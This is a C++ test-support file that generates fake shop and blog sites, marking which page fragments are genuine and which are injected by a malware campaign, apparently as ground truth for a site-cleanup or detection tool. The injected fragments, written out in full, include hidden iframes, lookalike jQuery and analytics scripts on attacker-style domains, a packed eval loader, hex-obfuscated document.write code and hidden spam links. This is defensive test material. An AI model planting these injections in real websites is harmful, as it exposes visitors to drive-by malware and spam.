#include "tests/support/infected_sites.h"

#include <set>
#include <string_view>

namespace carvemontrix::test {
namespace {

// One page as it is written, each removable fragment noted as the site's own or a campaign's.
class PageWriter {
 public:
  explicit PageWriter(InfectedSite& site) : site_(site) {}

  PageWriter& Text(std::string_view text) {
    text_ += text;
    return *this;
  }
  PageWriter& Own(FragmentKind kind, std::string_view fragment) {
    Note(site_.own, kind, std::string(fragment));
    return Text(fragment);
  }
  PageWriter& Injected(FragmentKind kind, std::string_view fragment) {
    Note(site_.injected, kind, std::string(fragment));
    return Text(fragment);
  }
  // An "http://" link of the site's own text (or a campaign's), to `host` then `path`.
  PageWriter& OwnLink(std::string_view host, std::string_view path) {
    Note(site_.own, FragmentKind::Http, std::string(host));
    return Text("http://").Text(host).Text(path);
  }
  PageWriter& InjectedLink(std::string_view host, std::string_view path) {
    Note(site_.injected, FragmentKind::Http, std::string(host));
    return Text("http://").Text(host).Text(path);
  }

  void Save(const std::string& path) { site_.files[path] = std::move(text_); }

 private:
  void Note(std::map<SiteFragment, std::size_t>& list, FragmentKind kind, std::string text) {
    const SiteFragment fragment{kind, std::move(text)};
    if (noted_.insert(fragment).second) ++list[fragment];
  }

  InfectedSite& site_;
  std::string text_;
  std::set<SiteFragment> noted_;  // in this page
};

std::string Repeated(std::string_view piece, int times) {
  std::string text;
  for (int i = 0; i < times; ++i) text += piece;
  return text;
}

// Whether page `i` of the site holds a campaign that reaches `share` in a hundred of them.
bool Reaches(int i, int share, int salt) { return (i * 37 + salt * 11) % 100 < share; }

}  // namespace

InfectedSite MakeShopSite(int pages) {
  using K = FragmentKind;
  const std::string jquery =
      "<script src=\"https://code.jquery.com/jquery-1.12.4.min.js\"></script>";
  const std::string siteScript = "<script src=\"/js/site.js?v=3\"></script>";
  const std::string analytics =
      "<script type=\"text/javascript\">\n"
      "  var _gaq = _gaq || [];\n  _gaq.push(['_setAccount', 'UA-1234567-1']);\n"
      "  _gaq.push(['_trackPageview']);\n  (function() {\n"
      "    var ga = document.createElement('script'); ga.type = 'text/javascript'; ga.async = "
      "true;\n"
      "    ga.src = ('https:' == document.location.protocol ? 'https://ssl' : 'http://www') + "
      "'.google-analytics.com/ga.js';\n"
      "    var s = document.getElementsByTagName('script')[0]; s.parentNode.insertBefore(ga, s);\n"
      "  })();\n</script>";
  const std::string menu =
      "<script>$(function(){ $('#menu a').hover(function(){ $(this).toggleClass('on'); }); "
      "$('#basket').load('/basket.html'); });</script>";
  const std::string metrika =
      "<script type=\"text/javascript\">\n   "
      "(function(m,e,t,r,i,k,a){m[i]=m[i]||function(){(m[i].a="
      "m[i].a||[]).push(arguments)};\n   m[i].l=1*new Date();k=e.createElement(t),a=e."
      "getElementsByTagName(t)[0],k.async=1,k.src=r,a.parentNode.insertBefore(k,a)})\n   (window, "
      "document, \"script\", \"https://mc.yandex.ru/metrika/tag.js\", \"ym\");\n   ym(12345678, "
      "\"init\", { clickmap:true, trackLinks:true, accurateTrackBounce:true });\n</script>";
  const std::string metrikaPixel =
      "<noscript><div><img src=\"https://mc.yandex.ru/watch/12345678\" style=\"position:absolute; "
      "left:-9999px;\" alt=\"\" /></div></noscript>";
  const std::string hiddenFrame =
      "<iframe src=\"http://gumblar-cn.example/in.php?s=12\" width=\"1\" height=\"1\" "
      "style=\"visibility:hidden;position:absolute\"></iframe>";
  const std::string lookalikeHead =
      "<script type=\"text/javascript\" src=\"http://jquery-code.su/jquery.min.js\"></script>";
  const std::string lookalikeTail =
      "<script src=\"//cdn.jquery.com.evil-cdn.ru/jquery-1.8.3.min.js\"></script>";
  const std::string packed =
      "<script>eval(function(p,a,c,k,e,d){e=function(c){return c.toString(36)};if(!''.replace(/^/,"
      "String)){while(c--){d[c.toString(a)]=k[c]||c.toString(a)}k=[function(e){return d[e]}];e="
      "function(){return'\\\\w+'};c=1};while(c--){if(k[c]){p=p.replace(new RegExp('\\\\b'+e(c)+"
      "'\\\\b','g'),k[c])}}return p}('3.2(\\'<0 1=\"4://5.6/7.8\"></0>\\');',9,9,'script|src|write|"
      "document|http|counter|example|c|js'.split('|'),0,{}))</script>";

  InfectedSite site;
  for (int i = 0; i < pages; ++i) {
    PageWriter page(site);
    const std::string folder = i % 4 == 0   ? "catalog/"
                               : i % 4 == 1 ? "news/"
                               : i % 4 == 2 ? "help/"
                                            : "";
    if (Reaches(i, 70, 1)) page.Injected(K::Iframe, hiddenFrame);
    page.Text(
            "<!DOCTYPE html>\n<html lang=\"ru\"><head><meta charset=\"utf-8\"><title>Shop - page ")
        .Text(std::to_string(i))
        .Text("</title>\n")
        .Own(K::Script, jquery)
        .Text("\n")
        .Own(K::Script, siteScript)
        .Text("\n");
    if (Reaches(i, 60, 2)) page.Injected(K::Script, lookalikeHead).Text("\n");
    page.Own(K::Script, analytics)
        .Text("\n</head>\n<body>\n<div id=\"menu\"><a href=\"")
        .OwnLink("www.shop-site.example", "/\">Home</a> <a href=\"")
        .OwnLink("www.shop-site.example", "/catalog/\">Catalog</a> <a href=\"")
        .OwnLink("www.shop-site.example",
                 "/contacts.html\">Contacts</a> <a href=\"/about.html\">"
                 "About</a></div>\n")
        .Own(K::Script, menu)
        .Text("\n<h1>Page ")
        .Text(std::to_string(i))
        .Text("</h1>\n<p>")
        .Text(Repeated("Our goods are the best in town. ", 20 + i % 9))
        .Text("</p>\n");
    if (i % 7 == 0)
      page.Own(K::Iframe,
               "<iframe width=\"560\" height=\"315\" src=\"https://www.youtube.com/embed/v" +
                   std::to_string(i) + "\" frameborder=\"0\" allowfullscreen></iframe>")
          .Text("\n");
    if (i % 11 == 3)
      page.Own(K::Iframe, "<iframe src=\"https://player.vimeo.com/video/7" + std::to_string(i) +
                              "\" width=\"640\" height=\"360\" frameborder=\"0\" "
                              "allow=\"autoplay; fullscreen\"></iframe>")
          .Text("\n");
    if (i % 13 == 5)
      page.Own(K::Script, "<script>var product = {id: " + std::to_string(i) +
                              ", price: " + std::to_string(100 + i) +
                              "};\nshowGallery(product, '#gallery');</script>")
          .Text("\n");
    if (i % 29 == 1)
      page.Own(K::Script, "<script>" +
                              Repeated("(function(a){a.fn.slider=function(b){var c=a.extend({}"
                                       ",b);return this.each(function(){a(this).data('s',c)})};"
                                       "})(jQuery);",
                                       40) +
                              "</script>")
          .Text("\n");
    page.Text("<div id=\"footer\">&copy; Shop. Partner: <a href=\"")
        .OwnLink("partner-travel.example", "/?ref=shop\">Travel</a>\n")
        .Own(K::Script, metrika)
        .Own(K::Noscript, metrikaPixel)
        .Text("</div>\n");
    if (Reaches(i, 65, 3)) page.Injected(K::Script, packed).Text("\n");
    page.Text("</body>\n</html>\n");
    if (Reaches(i, 50, 4)) page.Injected(K::Script, lookalikeTail).Text("\n");
    page.Save(folder + "page" + std::to_string(i) + ".html");
  }
  return site;
}

InfectedSite MakeBlogSite(int pages) {
  using K = FragmentKind;
  const std::string host = "www.myblog.example";
  const std::string ownJquery = "<script type='text/javascript' src='http://" + host +
                                "/wp-includes/js/jquery/jquery.js?ver=1.12.4'></script>";
  const std::string webfont =
      "<script src=\"https://ajax.googleapis.com/ajax/libs/webfont/1.6.26/webfont.js\"></script>";
  const std::string settings =
      "<script type=\"text/javascript\">\n/* <![CDATA[ */\nvar blogData = "
      "{\"ajaxurl\":\"http:\\/\\/" +
      host + "\\/wp-admin\\/admin-ajax.php\",\"nonce\":\"a1b2c3\"};\n/* ]]> */\n</script>";
  const std::string counter =
      "<script type=\"text/javascript\"><!--\ndocument.write(\"<a "
      "href='//www.liveinternet.ru/click' "
      "target=_blank><img "
      "src='//counter.yadro.ru/hit?t44.6;r\"+\nescape(document.referrer)+((typeof"
      "(screen)==\"undefined\")?\"\":\n\";s\"+screen.width+\"*\"+screen.height+\"*\"+(screen."
      "colorDepth?\nscreen.colorDepth:screen.pixelDepth))+\";u\"+escape(document.URL)+\n\";h\"+"
      "escape(document.title.substring(0,150))+\";\"+Math.random()+\n\"' alt='' "
      "title='LiveInternet' "
      "border='0' width='31' height='31'><\\/a>\")\n//--></script>";
  const std::string facebook =
      "<script>(function(d, s, id){ var js, fjs = d.getElementsByTagName(s)[0]; if "
      "(d.getElementById(id)) return; js = d.createElement(s); js.id = id; js.src = "
      "\"https://connect.facebook.net/en_US/sdk.js\"; fjs.parentNode.insertBefore(js, fjs); }"
      "(document, 'script', 'facebook-jssdk'));</script>";
  const std::string twitter =
      "<script async src=\"https://platform.twitter.com/widgets.js\" charset=\"utf-8\"></script>";
  const std::string map =
      "<iframe src=\"https://www.google.com/maps/embed?pb=!1m18!1m12!1m3!1d2245\" width=\"600\" "
      "height=\"450\" style=\"border:0;\" allowfullscreen=\"\" loading=\"lazy\"></iframe>";
  const std::string escaped =
      "<script type=\"text/javascript\">var _0x4f2a=[\"" +
      Repeated("\\x68\\x74\\x74\\x70\\x3a\\x2f\\x2f", 4) +
      "\"];var _0x1b=document;_0x1b[\"\\x77\\x72\\x69\\x74\\x65\"](_0x4f2a[0]);</script>";
  const std::string offScreenFrame =
      "<iframe src=\"http://counter-stats.example/in.cgi?3\" width=\"468\" height=\"60\" "
      "frameborder=\"0\"></iframe>";
  const std::string gaLookalike =
      "<script src=\"http://www.google-analytics.com.analytics-cdn.example/ga.js\"></script>";
  const std::string yandexLookalike =
      "<script>document.write('<scr'+'ipt src=\"http://yandex-metrika.example/tag.js\"></scr'+"
      "'ipt>');</script>";
  const char* const outHosts[] = {"en.wikipedia.org", "news.example.net", "docs.python.org",
                                  "www.bbc.co.uk",    "habr.com",         "lenta.ru"};

  InfectedSite site;
  for (int i = 0; i < pages; ++i) {
    PageWriter page(site);
    const std::string path = (i % 3 == 0   ? "2019/"
                              : i % 3 == 1 ? "2020/"
                                           : "2021/") +
                             std::to_string(i % 12 + 1) + "/post-" + std::to_string(i) + ".htm";
    if (Reaches(i, 55, 5)) page.Injected(K::Script, escaped);
    page.Text("<html>\r\n<head>\r\n<title>Blog post ").Text(std::to_string(i)).Text("</title>\r\n");
    page.Own(K::Script, ownJquery).Text("\r\n").Own(K::Script, webfont).Text("\r\n");
    page.Own(K::Script, settings).Text("\r\n");
    if (Reaches(i, 45, 6)) page.Injected(K::Script, gaLookalike).Text("\r\n");
    page.Text("</head>\r\n<body>\r\n<div class=\"header\"><a href=\"")
        .OwnLink(host, "/\">My blog</a> | <a href=\"")
        .OwnLink(host, "/archive/\">Archive</a> | <a href=\"")
        .OwnLink(host, "/about/\">About</a></div>\r\n")
        .Own(K::Script, facebook)
        .Text("\r\n<div class=\"post\"><h2>Post ")
        .Text(std::to_string(i))
        .Text("</h2>\r\n<p>")
        .Text(Repeated("Today I write about things that matter to me. ", 12 + i % 5))
        .Text(" See <a href=\"");
    page.OwnLink(outHosts[i % 6], "/wiki/Page_" + std::to_string(i) + "\">this</a> and <a href=\"");
    page.OwnLink(host, "/").Text(std::to_string(i - 1)).Text("/\">the post before</a>.</p>\r\n");
    if (i % 9 == 4) page.Own(K::Iframe, map).Text("\r\n");
    if (Reaches(i, 40, 7))
      page.Text("<div style=\"position:absolute;left:-2000px;top:0\">")
          .Injected(K::Iframe, offScreenFrame)
          .Text("</div>\r\n");
    page.Text("</div>\r\n<div class=\"sidebar\">")
        .Own(K::Script, twitter)
        .Own(K::Script, counter)
        .Text("</div>\r\n");
    if (Reaches(i, 75, 8)) {
      page.Text("<div style=\"display:none\"><a href=\"")
          .InjectedLink("cheap-pills.example", "/\">pills</a> <a href=\"")
          .InjectedLink("casino-online.example",
                        "/?p=" + std::to_string(i % 4) + "\">casino</a> <a href=\"")
          .InjectedLink("loans-fast.example", "/\">loans</a></div>\r\n");
    }
    if (Reaches(i, 35, 9)) page.Injected(K::Script, yandexLookalike).Text("\r\n");
    page.Text("</body>\r\n</html>\r\n");
    page.Save(path);
  }
  return site;
}

}  // namespace carvemontrix::test
